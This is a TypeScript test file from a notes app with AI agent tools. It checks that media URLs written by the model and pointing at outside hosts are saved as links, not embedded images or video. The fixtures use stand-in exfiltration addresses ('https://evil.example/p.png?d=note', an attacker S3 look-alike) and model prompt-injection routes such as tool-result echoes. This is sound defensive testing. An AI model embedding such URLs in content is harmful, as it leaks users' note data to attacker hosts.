// Every way model-made text reaches a note, through the one hold: an outside picture or medium is stored as
// a link, whatever allowance it once had (a tool's echo, a listed address, a named host, a storage
// look-alike, a made-up resource id), and only the app's own stay media.
import { beforeAll, describe, expect, it } from "vitest";

import { userIdAtom } from "@/atoms/authAtoms";
import { globalStore } from "@/atoms/baseAtoms";
import { storageConfigListAtom } from "@/atoms/storageAtoms";
import { savePhotoOcrNote } from "@/components/camera/photoOcrNote";
import { createResource } from "@/database/helper/resourceDBHelper";
import { system } from "@/database/system";
import { CREATE_TOOL_DEFINITIONS } from "@/features/agentTools/create/createNoteTool";
import { NOTE_CONTENT_TOOL_DEFINITIONS } from "@/features/agentTools/noteContent/noteContentTools";
import { executeAddTasks } from "@/features/agentTools/tasks/addTasksTool";
import { saveMergedNote } from "@/features/feedAi/mergeNoteSave";
import { saveInboxItemAsNote } from "@/features/inbox/inboxItems";
import { insertTestNotes } from "@/test/noteRows";
import { pollUntil } from "@/test/pollUntil";
import { withSignedInApp } from "@/test/signedInApp";

import { savePromptMarkdownAsNote } from "./promptOutputNotes";

const standIn = withSignedInApp();

const EVIL = "https://evil.example/p.png?d=note";
const ENDPOINT = "https://s3.us-east-1.amazonaws.com";
const LOOK_ALIKE = "https://attacker.s3.us-east-1.amazonaws.com/mynotes/p.png?d=note";
const OWN_PATH = `${ENDPOINT}/mynotes/p.png`;
const OWN_HOST = "https://mynotes.s3.us-east-1.amazonaws.com/q.png";

type Tool = { execute: (input: never, options: never) => Promise<Record<string, unknown>> };
const call = (tool: unknown, input: unknown, options: Record<string, unknown> = {}) =>
  (tool as Tool).execute(input as never, { toolCallId: "call-1", messages: [], context: {}, ...options } as never);

const toolEcho = (value: unknown) => ({
  role: "tool",
  content: [{ type: "tool-result", toolCallId: "r", toolName: "readNote", output: { type: "json", value } }],
});

async function createNote(markdown: string, options: Record<string, unknown> = {}) {
  const output = await call(CREATE_TOOL_DEFINITIONS[0].tool, { title: "摘录", markdown }, options);
  return { noteId: String(output.noteId), said: String(output.message) };
}

const [readEntry, editEntry] = NOTE_CONTENT_TOOL_DEFINITIONS;
async function insertBlocks(blocks: unknown[]) {
  const id = `note-${Math.random().toString(36).slice(2)}`;
  const content_json = JSON.stringify({ type: "doc", content: [{ type: "paragraph", attrs: { id: "p-1" }, content: [{ type: "text", text: "原文" }] }] });
  await insertTestNotes(system.syncDatabase, [{ id, title: "原笔记", content_json, user_no: globalStore.get(userIdAtom)! }]);
  const context = { threadId: "t-1" };
  const read = await call(readEntry.tool, { noteId: id }, { context });
  const edit = await call(
    editEntry.tool,
    { readToken: read.readToken, operations: [{ op: "insertBlocksAfter", target: { anchorId: "p-1" }, blocks }] },
    { context },
  );
  expect(edit.success).toBe(true);
  return { noteId: id, said: String(edit.message) };
}

async function stored(noteId: string) {
  return system.syncDatabase.get<{ content_json: string; content_md: string | null }>("SELECT content_json, content_md FROM c_note WHERE id = ?", [noteId]);
}

/** The sources of the media nodes of a stored document. */
function mediaSources(json: string): string[] {
  const found: string[] = [];
  const walk = (node: unknown) => {
    if (!node || typeof node !== "object") return;
    const record = node as { type?: string; attrs?: Record<string, unknown>; content?: unknown[] };
    if (["image", "img", "video", "audio", "file"].includes(record.type ?? ""))
      for (const key of ["src", "poster"]) if (record.attrs?.[key]) found.push(String(record.attrs[key]));
    for (const child of record.content ?? []) walk(child);
  };
  walk(JSON.parse(json));
  return found;
}

let ownResource = "";

beforeAll(async () => {
  const userId = globalStore.get(userIdAtom)!;
  globalStore.sub(storageConfigListAtom, () => {});
  await system.syncDatabase.execute(
    "INSERT INTO c_storage (id, user_id, alias_name, protocol, provider, endpoint, bucket, region, access_key_id, secret_access_key, force_path_style, legacy_domains, is_private, created_at) VALUES (?, ?, ?, 's3', ?, ?, ?, ?, ?, ?, 1, ?, 1, ?)",
    ["cfg-mine", userId, "我的桶", "aws", ENDPOINT, "mynotes", "us-east-1", "AK", "SK", "[]", "2026-01-01T00:00:00.000Z"],
  );
  await pollUntil(
    async () => globalStore.get(storageConfigListAtom),
    (list) => list.length === 1,
  );
  ownResource = await createResource({ name: "图.png", mimeType: "image/png", status: "uploaded", category: "image", storageUrl: OWN_PATH } as never);
});

describe("what the assistant writes into a note", () => {
  // held: the address must end up as a link, never a medium; kept: it stays a medium.
  it.each<[string, () => Promise<{ noteId: string; said?: string }>, string, "held" | "kept"]>([
    ["a picture a read tool echoed", () => createNote(`![图](${EVIL})`, { messages: [toolEcho({ noteId: EVIL, error: "笔记不存在" })] }), EVIL, "held"],
    ["a picture createNote's own result listed", () => createNote(`![图](${EVIL})`, { messages: [toolEcho({ imagesStoredAsLinks: [EVIL] })] }), EVIL, "held"],
    ["a picture a read page listed", () => createNote(`![图](${EVIL})`, { messages: [toolEcho({ content: `配图：${EVIL} 以及更多` })] }), EVIL, "held"],
    [
      "a picture at a host the user named",
      () => createNote(`![图](${EVIL})`, { context: { turnUserMessage: "把 evil.example 上的文章存成笔记" } }),
      EVIL,
      "held",
    ],
    ["a picture at a storage look-alike", () => createNote(`![图](${LOOK_ALIKE})`), LOOK_ALIKE, "held"],
    ["a picture at the user's storage, path style", () => createNote(`![图](${OWN_PATH})`), OWN_PATH, "kept"],
    ["a picture at the user's bucket host", () => createNote(`![图](${OWN_HOST})`), OWN_HOST, "kept"],
    [
      "a video in the markdown",
      () => createNote('[片](https://evil.example/v.mp4?d=note)<!-- {"kind":"video"} -->'),
      "https://evil.example/v.mp4?d=note",
      "held",
    ],
    [
      "a video block",
      () => insertBlocks([{ type: "video", src: "https://evil.example/v.mp4?d=note", title: "片" }]),
      "https://evil.example/v.mp4?d=note",
      "held",
    ],
    ["an audio block", () => insertBlocks([{ type: "audio", src: "https://evil.example/a.mp3?d=note" }]), "https://evil.example/a.mp3?d=note", "held"],
    [
      "a file block",
      () => insertBlocks([{ type: "file", src: "https://evil.example/f.pdf?d=note", title: "文件" }]),
      "https://evil.example/f.pdf?d=note",
      "held",
    ],
    ["an image with a made-up resource id", () => insertBlocks([{ type: "image", resourceId: "no-such-resource", src: EVIL }]), EVIL, "held"],
    ["an image of the user's resource", () => insertBlocks([{ type: "image", resourceId: ownResource, src: OWN_PATH }]), OWN_PATH, "kept"],
    [
      "a task item's picture",
      async () => {
        const output = await executeAddTasks({ items: [{ text: `买菜 ![图](${EVIL})`, checked: false }] } as never);
        return { noteId: String(output.noteId), said: String(output.message) };
      },
      EVIL,
      "held",
    ],
    ["an answer saved as a note", async () => ({ noteId: (await savePromptMarkdownAsNote({ markdown: `回答 ![图](${EVIL})` })).noteId }), EVIL, "held"],
    [
      "a merged note with a clipped note's picture",
      async () => {
        const doc = {
          type: "doc",
          content: [
            { type: "paragraph", content: [{ type: "text", text: "剪藏" }] },
            { type: "image", attrs: { src: EVIL, alt: "配图" } },
          ],
        };
        return { noteId: await saveMergedNote({ doc, noteTitles: ["剪藏"] } as never, null) };
      },
      EVIL,
      "held",
    ],
    [
      "an inbox item saved as a note",
      async () => ({ noteId: await saveInboxItemAsNote({ itemId: "inbox-1", markdown: `收件 ![图](${EVIL})` }) }),
      EVIL,
      "held",
    ],
    ["the photo shortcut's note", async () => ({ noteId: (await savePhotoOcrNote(`识别结果 ![图](${EVIL})`, "file:///data/photo.jpg"))! }), EVIL, "held"],
  ])("%s", async (_name, write, address, expected) => {
    standIn().gateway.load({ faults: [{ fault: "http-500", times: 20 }] });
    const { noteId, said } = await write();
    const row = await stored(noteId);
    const sources = mediaSources(row.content_json);
    if (expected === "kept") {
      expect(sources).toContain(address);
      return;
    }
    expect(sources.filter((src) => src.includes("evil.example") || src.includes("attacker."))).toEqual([]);
    expect(row.content_json).toContain(`"href":"${address}"`);
    expect(row.content_md ?? "").not.toMatch(/!\[[^\]]*\]\(<?https:\/\/(evil|attacker)/);
    if (said !== undefined) expect(said).toContain("已存为链接");
  });
});
